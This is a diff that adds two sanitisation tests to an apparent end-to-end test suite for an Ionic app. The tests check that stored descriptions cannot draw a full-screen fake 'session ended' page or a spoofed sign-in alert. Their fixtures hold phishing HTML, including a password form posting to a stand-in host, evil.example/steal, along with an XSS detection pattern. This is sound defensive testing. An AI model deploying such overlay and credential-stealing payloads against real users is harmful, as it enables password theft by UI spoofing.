@@ -455,6 +455,39 @@ const storedStates: Row[] = [
   },
 ];
 
+// A page of the kit's own making, laid over the whole screen: a fake "sign in again" page.
+const OVERLAY_PROBE =
+  `<p>Real text</p><div class="ion-page" id="main-content" style="position:fixed;inset:0;` +
+  `z-index:2147483647;background:#fff" slot="fixed"><ion-header><ion-toolbar>` +
+  `<ion-title>Your session has ended</ion-title></ion-toolbar></ion-header>` +
+  `<ion-content><ion-button href="https://evil.example/">Sign in again</ion-button>` +
+  `</ion-content></div>`;
+
+// The app's sign-in and alert imitated with form elements and kit overlays.
+const SPOOF_PROBE =
+  `<ion-alert is-open="true" header="Session expired" message="Sign in again"></ion-alert>` +
+  `<form action="https://evil.example/steal" method="post"><p><label>Password</label></p>` +
+  `<p><input type="password" name="password"><button type="submit">Sign in</button></p></form>` +
+  `<a href="#x" data-action="logout" name="x" aria-label="Accept">Accept</a>`;
+
+/** Whether the middle of the screen's own navigation bar and footer bar is theirs on view. */
+const ownBarsOnTop = (app: AppSession) =>
+  app.page.evaluate(() => {
+    const shown = document.querySelector(
+      "ion-router-outlet > .ion-page:not(.ion-page-hidden)",
+    ) as HTMLElement;
+    const onTop = (bar: Element | null) => {
+      if (bar === null) return false;
+      const box = bar.getBoundingClientRect();
+      const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
+      return hit !== null && bar.contains(hit);
+    };
+    return {
+      header: onTop(shown.querySelector(":scope > ion-header")),
+      footer: onTop(shown.querySelector(":scope > ion-footer")),
+    };
+  });
+
 const hostileContent: Row[] = [
   {
     name: "probes in names, tags, descriptions and comments",
@@ -478,6 +511,49 @@ const hostileContent: Row[] = [
       expect(await details.locator(".details__description").innerHTML()).not.toMatch(
         /onerror|onload|<script|javascript:/i,
       );
+    },
+  },
+  {
+    name: "a description that dresses itself as a page of the app",
+    setUp: () =>
+      control().setCatalog("Quorvik", [
+        { id: 102, name: "Overlay", city: "Quorvik", description: OVERLAY_PROBE },
+      ]),
+    run: async (app) => {
+      await rows(app).first().click();
+      const details = await settle(app.page, "/app/apps/102/Quorvik");
+      await details.getByText("Your session has ended").waitFor();
+      const description = details.locator(".details__description");
+      await expect(description.locator("[class], [style], [id], [slot]").count()).resolves.toBe(0);
+      await expect(
+        description.locator("ion-header, ion-footer, ion-content").count(),
+      ).resolves.toBe(0);
+      expect(await ownBarsOnTop(app)).toEqual({ header: true, footer: true });
+    },
+  },
+  {
+    name: "a description that imitates the app's sign-in and alerts",
+    setUp: () =>
+      control().setCatalog("Quorvik", [
+        { id: 103, name: "Spoof", city: "Quorvik", description: SPOOF_PROBE },
+      ]),
+    run: async (app) => {
+      await rows(app).first().click();
+      const details = await settle(app.page, "/app/apps/103/Quorvik");
+      await details.getByText("Password", { exact: true }).waitFor();
+      const description = details.locator(".details__description");
+      await expect(
+        description.locator("form, input, button, select, textarea, label").count(),
+      ).resolves.toBe(0);
+      await expect(app.page.locator("ion-alert, ion-modal, ion-toast").count()).resolves.toBe(0);
+      await expect(
+        description.locator("[data-action], [name], [aria-label]").count(),
+      ).resolves.toBe(0);
+      // A tap on the imitated button reaches only the description's link rule: nothing opens.
+      const opened = app.context.waitForEvent("page", { timeout: 1000 }).catch(() => null);
+      await details.getByText("Sign in", { exact: true }).click();
+      expect(await opened).toBeNull();
+      expect(app.page.url()).toMatch(/\/app\/apps\/103\/Quorvik$/);
     },
   },
   {
